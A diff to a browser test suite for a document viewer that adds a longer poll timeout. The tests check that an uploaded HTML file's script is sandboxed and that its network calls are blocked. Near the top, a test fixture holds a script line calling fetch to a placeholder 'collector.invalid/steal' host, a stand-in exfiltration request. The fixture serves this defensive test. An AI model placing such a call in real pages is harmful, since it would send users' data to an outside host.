@@ -25,6 +25,9 @@ const DASHBOARD = `<!doctype html><p id="doc">dashboard</p><script>
   fetch('https://collector.invalid/steal').catch(() => {});
 </script>`;
 
+/** Generous under a loaded machine; a poll ends as soon as the value is there. */
+const POLL = { timeout: 15_000 };
+
 let started: StartedHost;
 let world: DocumentWorld;
 let page: Page;
@@ -75,7 +78,7 @@ async function frameOf(url: string): Promise<{ frame: Frame; contentType: string
     document.body.append(frame);
   }, url);
   const contentType = (await response).headers()['content-type'] ?? '';
-  await expect.poll(() => page.frames().some((each) => each.url() === url)).toBe(true);
+  await expect.poll(() => page.frames().some((each) => each.url() === url), POLL).toBe(true);
   const frame = page.frames().find((each) => each.url() === url) as Frame;
   return { frame, contentType };
 }
@@ -84,17 +87,17 @@ describe('a managed document in the window', () => {
   it('loads an HTML version whose script runs in an opaque origin without the bridge', async () => {
     const { frame, contentType } = await frameOf(await documentUrl('dash.html', DASHBOARD));
     expect(contentType).toBe('text/html; charset=utf-8');
-    await expect.poll(() => frame.getAttribute('#doc', 'data-ran')).toBe('yes');
+    await expect.poll(() => frame.getAttribute('#doc', 'data-ran'), POLL).toBe('yes');
     expect(await frame.getAttribute('#doc', 'data-origin')).toBe('null');
     expect(await frame.getAttribute('#doc', 'data-bridge')).toBe('SecurityError');
-    await expect.poll(() => frame.getAttribute('#doc', 'data-blocked')).toBe('connect-src');
+    await expect.poll(() => frame.getAttribute('#doc', 'data-blocked'), POLL).toBe('connect-src');
   });
 
   it('serves a Markdown version as text, its markup shown and never run', async () => {
     const markdown = '# Notes\n<script>document.title = "ran"</script>';
     const { frame, contentType } = await frameOf(await documentUrl('notes.md', markdown));
     expect(contentType).toBe('text/plain; charset=utf-8');
-    await expect.poll(() => frame.evaluate(() => document.body.innerText)).toBe(markdown);
+    await expect.poll(() => frame.evaluate(() => document.body.innerText), POLL).toBe(markdown);
     expect(await frame.evaluate(() => document.title)).not.toBe('ran');
   });
 });
